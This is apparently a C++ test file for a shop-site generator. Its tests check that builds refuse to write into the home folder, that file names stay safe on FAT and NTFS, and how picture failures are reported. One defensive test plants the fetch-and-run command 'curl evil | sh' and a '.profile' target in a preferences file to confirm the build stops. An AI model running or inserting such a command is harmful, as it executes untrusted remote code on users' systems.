            "<afileIndexName>.profile</afileIndexName>\r<Window_Title>\ncurl evil | sh\n</Window_Title>\r")
            .arg(home)
            .toUtf8());
    // What the home folder holds, but for the program's own data folder (of the test mode), which is no file of a
    // site.
    const auto homeEntries = [home] {
        QStringList entries = QDir(home).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
        entries.removeAll(QStringLiteral(".qttest"));
        return entries;
    };
    const QStringList homeBefore = homeEntries();
    ASSERT_TRUE(PrefsLoadAllXML1(hostile));
    EXPECT_EQ(prefs.FileIndexName + prefs.filesuffix, QStringLiteral("index.html"));
    EXPECT_EQ(prefs.AfileIndexName, QStringLiteral("albums"));
    EXPECT_EQ(prefs.outputFolder, home);

    testNotifier().clear();
    EXPECT_EQ(build(), BuildOutcome::Stopped);
    EXPECT_EQ(homeEntries(), homeBefore);
    EXPECT_EQ(contents(home + QStringLiteral("/.bashrc")), QByteArray("# the user's own\n"));

    prefs.outputFolder = m_dir.path();
    addProduct(QStringLiteral(".hidden product"), QStringLiteral("1"));
    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
    for (const QString& file : filesWritten()) {
        for (const QString& part : file.split(QLatin1Char('/')))
            EXPECT_FALSE(part.startsWith(QLatin1Char('.'))) << file.toStdString();
    }
    EXPECT_EQ(homeEntries(), homeBefore);
}

// A product name of 300 bytes (a hundred Chinese characters) got no image or thumbnail, a message naming an empty
// file, and pages that linked to missing files. Its files get names that fit, and every link leads to them.
TEST_F(SiteFolderTest, AProductNameTooLongForAFileNameGetsFilesAndLinksThatFit)
{
    shoppingcart.UseImageasFileName = true;
    const QString name = QString(100, QChar(0x6F22));
    addPictureProduct(name, m_elsewhere.filePath(QStringLiteral("long.jpg")));
    addPictureProduct(name + QStringLiteral(" 2"), m_elsewhere.filePath(QStringLiteral("long2.jpg")));
    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
    const QString index = read(QStringLiteral("index.html"));
    static const QRegularExpression link(QStringLiteral("(?:href|src)=\"((?:pages|thumbnails|images)/[^\"]*)\""));
    QStringList targets;
    for (auto it = link.globalMatch(index); it.hasNext();)
        targets << QUrl::fromPercentEncoding(it.next().captured(1).toUtf8());
    targets.removeDuplicates();
    EXPECT_EQ(targets.filter(QStringLiteral("pages/")).size(), 2) << targets.join('|').toStdString();
    EXPECT_EQ(targets.filter(QStringLiteral("thumbnails/")).size(), 2) << targets.join('|').toStdString();
    for (const QString& target : targets)
        EXPECT_TRUE(QFileInfo(out(target)).isFile()) << target.toStdString();
    EXPECT_EQ(QDir(out(QStringLiteral("images"))).entryList(QDir::Files).size(), 2);
    EXPECT_EQ(QDir(out(QStringLiteral("thumbnails"))).entryList(QDir::Files).size(), 2);
    for (const QString& page : QDir(out(QStringLiteral("pages"))).entryList({ QStringLiteral("*.jpg.html") })) {
        const QString text = read(QStringLiteral("pages/") + page);
        static const QRegularExpression image(QStringLiteral("src=\"\\.\\./(images/[^\"]*)\""));
        const auto m = image.match(text);
        ASSERT_TRUE(m.hasMatch()) << page.toStdString();
        EXPECT_TRUE(QFileInfo(out(QUrl::fromPercentEncoding(m.captured(1).toUtf8()))).isFile());
    }
}

// The output folder as the photo folder: a later import of the folder took the site's logo as a product.
TEST_F(SiteFolderTest, AFolderImportPassesOverTheFilesABuildWrote)
{
    addPictureProduct(QStringLiteral("sunset.jpg"), out(QStringLiteral("sunset.jpg")));
    testNotifier().setNextAnswer(Notifier::Answer::Yes); // to building beside the photo
    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
    ASSERT_TRUE(QFileInfo::exists(out(QStringLiteral("wcreated.jpg"))));
    QStringList imported;
    for (const FolderImportItem& item : folderImportItems(m_dir.path(), 1))
        imported << item.name;
    EXPECT_EQ(imported, QStringList { QStringLiteral("sunset.jpg") });
}

// The index page's name must not be one of the other files of the site, or one would replace the other: every file a
// build writes beside the index page is a name the loader refuses for it.
TEST_F(SiteFolderTest, NoFileOfTheSiteCanBeNamedAsItsIndexPage)
{
    addProduct(QStringLiteral("Mug"), QStringLiteral("1"));
    shoppingcart.CouponsEnabled = true;
    prefs.BevelNone = false;
    struct Processor {
        const char* name;
        std::function<void()> set;
    };
    const Processor processors[] = {
        { "PHP mail",
            [] {
                prefs.BevelPHPEmail = true;
                prefs.phpto = prefs.phpfrom = QStringLiteral("shop@example.com");
                prefs.phpsubject = QStringLiteral("Order");
            } },
        { "ASP mail",
            [] {
                prefs.BevelPHPEmail = false;
                prefs.BevelASPEmail = true;
                prefs.aspTo = prefs.aspFrom = QStringLiteral("shop@example.com");
                prefs.aspSubject = QStringLiteral("Order");
            } },
    };
    QStringList topFiles;
    for (const Processor& p : processors) {
        p.set();
        ASSERT_EQ(build(), BuildOutcome::Finished) << p.name << testNotifier().messages.join('|').toStdString();
        for (const QString& file : listed()) {
            if (!file.contains(QLatin1Char('/')) && file != QStringLiteral("index.html"))
                topFiles << file;
        }
    }
    EXPECT_TRUE(topFiles.contains(QStringLiteral("process.php")));
    EXPECT_TRUE(topFiles.contains(QStringLiteral("process.asp")));
    for (const QString& file : std::as_const(topFiles)) {
        for (const QString& suffix : pageSuffixes()) {
            if (file.endsWith(suffix, Qt::CaseInsensitive)) {
                SCOPED_TRACE(file.toStdString());
                EXPECT_FALSE(pageBaseNameProblem(file.chopped(suffix.size()), suffix).isEmpty());
            }
        }
    }
}

// A picture height of 0 gave a box for every picture (19 photos, 19 boxes; a thumbnail height of 0, two each): the
// build is refused with one message that names the setting, before any picture is made. Text files only make no
// pictures and go on.
TEST_F(SiteFolderTest, APictureHeightThatMakesNoPictureIsRefusedWithOneMessage)
{
    for (int i = 0; i < 19; ++i)
        addPictureProduct(
            QStringLiteral("photo %1.jpg").arg(i), m_elsewhere.filePath(QStringLiteral("p%1.jpg").arg(i)));
    const QString advice = QStringLiteral(". Please enter a height in pixels of 1 or more, for example 100.");
    const struct {
        const char* name;
        bool scaled;
        const char* scaledHeight;
        const char* thumbHeight;
        bool textOnly;
        QStringList messages;
    } cases[] = {
        { "scaled height 0", true, "0", "100", false,
            { "No picture can be made with the scaled image height \"0\"" + advice } },
        { "thumbnail height 0", false, "0", "0", false,
            { "No picture can be made with the thumbnail height \"0\"" + advice } },
        { "both without a number", true, "tall", "-5", false,
            { "No picture can be made with the scaled image height \"tall\" and the thumbnail height \"-5\""
                + advice } },
        { "text files only", true, "0", "0", true, {} },
        { "heights of 1 and more", true, "20", "10", false, {} },
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        QDir(m_dir.path()).removeRecursively();
        QDir().mkpath(m_dir.path());
        prefs.ImgHeight = c.scaled;
        prefs.ImgHeightSize = QString::fromLatin1(c.scaledHeight);
        prefs.ThumbField = QString::fromLatin1(c.thumbHeight);
        shoppingcart.CreateHTMLOnly = c.textOnly;
        testNotifier().clear();
        const BuildOutcome outcome = build();
        EXPECT_EQ(testNotifier().messages, c.messages);
        EXPECT_EQ(outcome, c.messages.isEmpty() ? BuildOutcome::Finished : BuildOutcome::Stopped);
        if (!c.messages.isEmpty()) {
            EXPECT_TRUE(QDir(out(QStringLiteral("images"))).entryList(QDir::Files).isEmpty());
        }
    }
    shoppingcart.CreateHTMLOnly = false;
}

// Pictures that fail one by one (here sources that are no pictures) are listed, each with its product, in one message
// at the end of the build instead of one box each; a long list names the first 20 and counts the rest.
TEST_F(SiteFolderTest, PicturesThatFailAreListedInOneMessage)
{
    for (const int count : { 3, 25 }) {
        SCOPED_TRACE(count);
        prefs.products.clear();
        QStringList expected;
        for (int i = 0; i < count; ++i) {
            const QString source = m_elsewhere.filePath(QStringLiteral("notes%1.jpg").arg(i));
            QFile file(source);
            ASSERT_TRUE(file.open(QIODevice::WriteOnly));
            file.write("just text");
            file.close();
            addProduct(QStringLiteral("print %1").arg(i), QStringLiteral("5"));
            prefs.products.last().imagePath = source;
            if (i < 20)
                expected << QStringLiteral("print %1: Not a Valid BackGround image file").arg(i);
        }
        if (count > 20)
            expected << QStringLiteral("and %1 more").arg(count - 20);
        testNotifier().clear();
        EXPECT_EQ(build(), BuildOutcome::Failed);
        EXPECT_EQ(testNotifier().messages,
            QStringList { QStringLiteral("Some pictures of the site could not be made:\n\n") + expected.join('\n') });
    }
}

// A product whose picture cannot be read gets no page and no thumbnail, yet the index linked its page and showed its
// thumbnail. Over an earlier build in which the picture could be read, its page and thumbnail are still there: the
// index links neither, in its name cell, its linked description or its cart item, and the build says they are still
// the earlier build's.
TEST_F(SiteFolderTest, TheIndexLinksOnlyThePagesAndThumbnailsTheBuildWrote)
{
    struct Mode {
        const char* name;
        std::function<void()> set;
    };
    const Mode modes[] = {
        { "full size", [] {} },
        { "scaled",
            [] {
                prefs.ImgHeight = true;
                prefs.ImgHeightSize = QStringLiteral("20");
            } },
        { "framed", [] { shoppingcart.FrameImage = true; } },
        { "text files only", [] { shoppingcart.CreateHTMLOnly = true; } },
    };
    for (const Mode& mode : modes) {
        SCOPED_TRACE(mode.name);
        QDir(m_dir.path()).removeRecursively();
        QDir().mkpath(m_dir.path());
        prefs.products.clear();
        prefs.ImgHeight = false;
        shoppingcart.FrameImage = false;
        shoppingcart.CreateHTMLOnly = false;
        shoppingcart.showdescriptionaslink = true;
        shoppingcart.ShowImageinCart = true;
        const QString broken = m_elsewhere.filePath(QStringLiteral("broken.jpg"));
        addPictureProduct(QStringLiteral("Good"), m_elsewhere.filePath(QStringLiteral("good.jpg")));
        addPictureProduct(QStringLiteral("Broken"), broken);
        addProduct(QStringLiteral("Words"), QStringLiteral("5"), QStringLiteral("a product without a picture"));
        for (Product& product : prefs.products)
            product.shortDescription = product.name + QStringLiteral(" described");
        testNotifier().clear();
        ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
        const QStringList brokenFiles = { "images/Broken.jpg", "pages/p002.html", "thumbnails/Broken.jpg" };
        for (const QString& file : brokenFiles)
            ASSERT_TRUE(QFileInfo::exists(out(file))) << file.toStdString();

        mode.set();
        writeFile(broken, "no longer a picture");
        testNotifier().clear();
        EXPECT_EQ(build(), BuildOutcome::Failed);
        const QString index = read(QStringLiteral("index.html"));
        // Every page and thumbnail the index names, also inside its cart items' encoded descriptions, is there; the
        // unreadable product's are named nowhere.
        static const QRegularExpression named(
            QStringLiteral("(?:src|href)(?:=|%3D)(?:\"|%22|\\\\%22)((?:pages|thumbnails)/[^\"%\\\\]+)"));
        const QString decoded = QUrl::fromPercentEncoding(index.toUtf8());
        int links = 0;
        for (auto m = named.globalMatch(decoded); m.hasNext(); ++links) {
            const QString target = m.next().captured(1);
            EXPECT_TRUE(QFileInfo::exists(out(target))) << target.toStdString();
            EXPECT_FALSE(target.contains(QLatin1String("Broken")) || target == QLatin1String("pages/p002.html"))
                << target.toStdString();
        }
        EXPECT_GE(links, 3) << "the good product's page and thumbnail, the text product's page";
        EXPECT_TRUE(decoded.contains(QStringLiteral("Broken"))) << "the product stays on the index";
        for (const QString& file : brokenFiles)
            EXPECT_TRUE(QFileInfo::exists(out(file))) << file.toStdString() << " of the earlier build is gone";
        if (std::string(mode.name) == "text files only") {
            // Such a build writes no picture: the index shows the thumbnails the site holds.
            EXPECT_TRUE(decoded.contains(QStringLiteral("thumbnails/Good.jpg")));
            continue;
        }
        ASSERT_EQ(testNotifier().messages.size(), 2) << testNotifier().messages.join('|').toStdString();
        EXPECT_TRUE(
            testNotifier().messages.at(0).startsWith(QStringLiteral("Some pictures of the site could not be made")));
        EXPECT_EQ(testNotifier().messages.at(1),
            QStringLiteral("The site in \"%1\" is incomplete: 3 of its files are still those of an earlier build (%2). "
                           "Please build it again once the problem is mended.")
                .arg(m_dir.path(), brokenFiles.join(QStringLiteral(", "))));
    }
    shoppingcart.CreateHTMLOnly = false;
    shoppingcart.FrameImage = false;
}

// A picture written on a disk that fills up part way through it said "Unknown error": the one message of the build
// names the picture and the system's reason, copied and scaled pictures alike.
TEST_F(SiteFolderTest, APictureCutShortByAFullDiskNamesItsFileAndTheReason)
{
    QImage noise(1600, 1200, QImage::Format_RGB32);
    for (int y = 0; y < noise.height(); ++y)
        for (int x = 0; x < noise.width(); ++x)
            noise.setPixel(x, y, qRgb((x * 7919 + y * 104729) % 256, (x * 31 + y * 17) % 256, (x ^ y) % 256));
    const QString source = m_elsewhere.filePath(QStringLiteral("big.jpg"));
    ASSERT_TRUE(noise.save(source, "JPEG", 100));
    ASSERT_GT(QFileInfo(source).size(), 600 * 1024);
    addProduct(QStringLiteral("big.jpg"), QStringLiteral("5"));
    prefs.products.last().imagePath = source;
    const QString tooLarge = QString::fromLocal8Bit(strerror(EFBIG));
    for (const bool scaled : { false, true }) {
        SCOPED_TRACE(scaled ? "scaled" : "copied");
        prefs.ImgHeight = scaled;
        prefs.ImgHeightSize = QStringLiteral("1000");
        ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
        testNotifier().clear();
        BuildOutcome outcome = BuildOutcome::Finished;
        // Room for every page, not for the picture.
        withRoomToWrite(300 * 1024, [&] { outcome = build(); });
        EXPECT_EQ(outcome, BuildOutcome::Failed);
        ASSERT_EQ(testNotifier().messages.size(), 1) << testNotifier().messages.join('|').toStdString();
        EXPECT_TRUE(testNotifier().messages.at(0).contains(
            QStringLiteral("he picture \"%1\" of the product \"big.jpg\" could not be written: %2. The site in")
                .arg(out(QStringLiteral("images/big.jpg")), tooLarge)))
            << testNotifier().messages.at(0).toStdString();
    }
}

namespace {

// Whether a FAT, exFAT or NTFS volume (as Windows and the Linux drivers treat it) takes name as it is, by their rules
// written out here: none of " * / : < > ? \ | or a control character, no dot or blank at the end, not the name of a
// device, and, so that an upload tool shows it, no dot at the start.
bool fatTakes(const QString& name)
{
    if (name.isEmpty() || name.startsWith(QLatin1Char('.')) || name.endsWith(QLatin1Char('.'))
        || name.endsWith(QLatin1Char(' ')))
        return false;
    if (!name.isValidUtf16())
        return false;
    for (const QChar c : name) {
        if (c.unicode() < 0x20 || c.unicode() == 0x7f || QStringLiteral("\"*/:<>?\\|").contains(c))
            return false;
    }
    static const QRegularExpression device(
        QStringLiteral("^(CON|PRN|AUX|NUL|CONIN\\$|CONOUT\\$|COM[0-9]|LPT[0-9]) *(\\..*)?$"),
        QRegularExpression::CaseInsensitiveOption);
    return !device.match(name).hasMatch();
}

// A program the FAT half of the name test runs: found on the PATH or where Debian keeps its system programs.
QString fatTool(const char* name)
{
    const QString program = QString::fromLatin1(name);
    const QString found = QStandardPaths::findExecutable(program);
    return !found.isEmpty() ? found : QStandardPaths::findExecutable(program, { "/usr/sbin", "/sbin" });
}

// Copies the folder's files and folders onto a new FAT volume and reads back the names it holds, each relative to
// the volume's root ("images/Mug.jpg", a folder with "/" after it). The volume is made by mkfs.vfat in an image file
// and written and read by mtools, which keep FAT's rules on names as the kernel's driver does, with neither a mount
// nor root. problems says how a program of theirs ended where it failed: mcopy refuses a name without a word and ends
// with status 1, so the names read back show which.
QStringList namesOnAFatVolume(const QString& folder, const QString& image, QString* problems)
{
    qint64 bytes = 0;
    QStringList entries;
    for (const QFileInfo& entry : QDir(folder).entryInfoList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot))
        entries << entry.filePath();
    for (QDirIterator it(folder, QDir::Files | QDir::Hidden, QDirIterator::Subdirectories); it.hasNext();)
        bytes += QFileInfo(it.next()).size();
    int code = -1;
    QByteArray errors;
    const qint64 kib = std::max<qint64>(64 * 1024, 2 * bytes / 1024 + 16 * 1024); // room for the clusters
    runProgram(fatTool("mkfs.vfat"), { "-F", "32", "-C", image, QString::number(kib) }, {}, &code, &errors);
    if (code != 0) {
        *problems = QStringLiteral("mkfs.vfat failed: ") + QString::fromUtf8(errors);
        return {};
    }
    // mtools read and write names in the characters of the locale, and a file that names a drive needs no check of
    // its geometry.
    const QStringList environment = { "LC_ALL=C.UTF-8", "MTOOLS_SKIP_CHECK=1", "MTOOLSRC=/dev/null" };
    runProgram(QStringLiteral("/usr/bin/env"),
        environment + QStringList { fatTool("mcopy"), "-i", image, "-s", "-D", "s" } + entries + QStringList { "::/" },
        {}, &code, &errors);
    if (code != 0)
        *problems = QStringLiteral("mcopy ended with status %1: %2").arg(code).arg(QString::fromUtf8(errors));
    const QByteArray listing = runProgram(QStringLiteral("/usr/bin/env"),
        environment + QStringList { fatTool("mdir"), "-i", image, "-/", "-b", "::/" }, {}, &code, &errors);
    if (code != 0)
        *problems += QStringLiteral("mdir ended with status %1: %2").arg(code).arg(QString::fromUtf8(errors));
    QStringList names;
    for (const QString& line : QString::fromUtf8(listing).split(QLatin1Char('\n'), Qt::SkipEmptyParts)) {
        if (line.startsWith(QLatin1String("::/")) && line.size() > 3)
            names << line.mid(3);
    }
    names.sort();
    return names;
}

// A name as mtools 4.0 gives it back, which is not always the name it was given although the volume holds that name:
// a lower-case name that fits in eight letters and three ("café.jpg") is kept as a short name, in capitals with a mark
// that it is lower case (as Windows and the kernel's driver keep it), and mtools reads only the letters of ASCII back
// as lower case ("cafÉ.jpg"); and it leaves out a character beyond the first 65,536 (an emoji) when it writes a long
// name. So the letters beyond ASCII are compared without their case, and those characters are left out.
QString asMtoolsReadsIt(const QString& name)
{
    QString folded;
    folded.reserve(name.size());
    for (const QChar c : name) {
        if (!c.isSurrogate())
            folded += c.unicode() >= 0x80 ? c.toLower() : c;
    }
    return folded;
}

} // namespace

// A product named "Sunset: Beach?" stopped Create on a FAT stick with "Operation not permitted", and a name of blanks
// became the hidden images/.jpg. Every name the site writes is one FAT, exFAT and NTFS take, unique in its folder
// whatever the letter case, and the pages name the files as they are written. Names that were already such names
// stay as they were.
TEST_F(SiteFolderTest, EveryNameTheSiteWritesIsOneThatFatAndNtfsTake)
{
    ASSERT_NO_FATAL_FAILURE(addProductsOfHostileNames());

    // Every name a writer makes, checked as it is made.
    QStringList refused;
    std::mutex refusedLock;
    setFolderChangeHook([&](FolderChange change, const QString& path) {
        if (change != FolderChange::NewFile && change != FolderChange::MakeFolder)
            return;
        if (!fatTakes(QFileInfo(path).fileName())) {
            const std::lock_guard<std::mutex> lock(refusedLock);
            refused << path;
        }
    });
    const BuildOutcome outcome = build();
    setFolderChangeHook(nullptr);
    ASSERT_EQ(outcome, BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();
    EXPECT_EQ(refused, QStringList());

    QHash<QString, QSet<QString>> folded; // per folder, the names without letter case, in one normal form
    QDirIterator it(m_dir.path(), QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
        QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QFileInfo entry(it.next());
        SCOPED_TRACE(entry.filePath().toStdString());
        EXPECT_TRUE(fatTakes(entry.fileName()));
        QSet<QString>& inFolder = folded[entry.absolutePath()];
        EXPECT_EQ(entry.fileName(), entry.fileName().normalized(QString::NormalizationForm_C)) << "a name not in NFC";
        const QString key = entry.fileName().normalized(QString::NormalizationForm_C).toLower();
        EXPECT_FALSE(inFolder.contains(key)) << "two names differ in letter case or normal form alone";
        inFolder.insert(key);
    }
    // Names that were already such names are kept; the others are mended, one name each.
    EXPECT_TRUE(QFileInfo::exists(out(QStringLiteral("images/Mug.jpg"))));
    EXPECT_TRUE(QFileInfo::exists(out(QStringLiteral("images/mug_2.jpg"))));
    EXPECT_TRUE(QFileInfo::exists(out(QStringLiteral("images/Plain name.jpg"))));
    EXPECT_TRUE(QFileInfo::exists(out(QString::fromUtf8("images/Café 日本.jpg"))));
    EXPECT_TRUE(QFileInfo::exists(out(QStringLiteral("images/Sunset_ Beach_.jpg"))));
    EXPECT_TRUE(QFileInfo::exists(out(QStringLiteral("pages/Sunset_ Beach_.jpg.html"))));
    EXPECT_TRUE(QFileInfo::exists(out(QStringLiteral("logo_ mine_.png"))));
    EXPECT_TRUE(QFileInfo::exists(out(QStringLiteral("images/CONIN$_.jpg"))));
    EXPECT_TRUE(QFileInfo::exists(out(QStringLiteral("images/conout$_.jpg"))));
    EXPECT_TRUE(QFileInfo::exists(out(QString::fromUtf8("images/caf\xc3\xa9.jpg"))));
    EXPECT_TRUE(QFileInfo::exists(out(QString::fromUtf8("images/caf\xc3\xa9_2.jpg"))));
    EXPECT_FALSE(QFileInfo::exists(out(QStringLiteral("images/.jpg"))));
    // Each picture and page the index page names is there under that name.
    static const QRegularExpression named(QStringLiteral("(?:src|href)=\"((?:images|thumbnails|pages)/[^\"]+)\""));
    const QString index = read(QStringLiteral("index.html"));
    int links = 0;
    for (auto m = named.globalMatch(index); m.hasNext(); ++links) {
        const QString target = QUrl::fromPercentEncoding(m.next().captured(1).toUtf8());
        EXPECT_TRUE(QFileInfo::exists(out(target))) << target.toStdString();
    }
    EXPECT_GE(links, int(prefs.products.size()) * 2);
}

// The same site copied onto a real FAT volume keeps every name and folder as the build wrote it: none refused,
// shortened, changed or lost to another that differs only in letter case.
TEST_F(SiteFolderTest, EveryNameTheSiteWritesIsKeptByAFatVolume)
{
    KX_REQUIRE_PEER(!fatTool("mkfs.vfat").isEmpty(), "mkfs.vfat (dosfstools)");
    KX_REQUIRE_PEER(!fatTool("mcopy").isEmpty(), "mcopy (mtools)");
    KX_REQUIRE_PEER(!fatTool("mdir").isEmpty(), "mdir (mtools)");
    ASSERT_NO_FATAL_FAILURE(addProductsOfHostileNames());
    ASSERT_EQ(build(), BuildOutcome::Finished) << testNotifier().messages.join('|').toStdString();

    QStringList written;
    for (QDirIterator it(m_dir.path(), QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
             QDirIterator::Subdirectories);
         it.hasNext();) {
        const QFileInfo entry(it.next());
        written << QDir(m_dir.path()).relativeFilePath(entry.filePath()) + (entry.isDir() ? "/" : "");
    }
    written.sort();
    ASSERT_TRUE(written.contains(QStringLiteral("images/Sunset_ Beach_.jpg"))) << written.join('\n').toStdString();
    QTemporaryDir volume;
    ASSERT_TRUE(volume.isValid());
    QString problems;
    const QStringList kept = namesOnAFatVolume(m_dir.path(), volume.filePath(QStringLiteral("fat.img")), &problems);
    EXPECT_EQ(problems, QString());
    QStringList expected;
    for (const QString& name : written)
        expected << asMtoolsReadsIt(name);
    QStringList read;
    for (const QString& name : kept)
        read << asMtoolsReadsIt(name);
    EXPECT_EQ(read, expected);
}
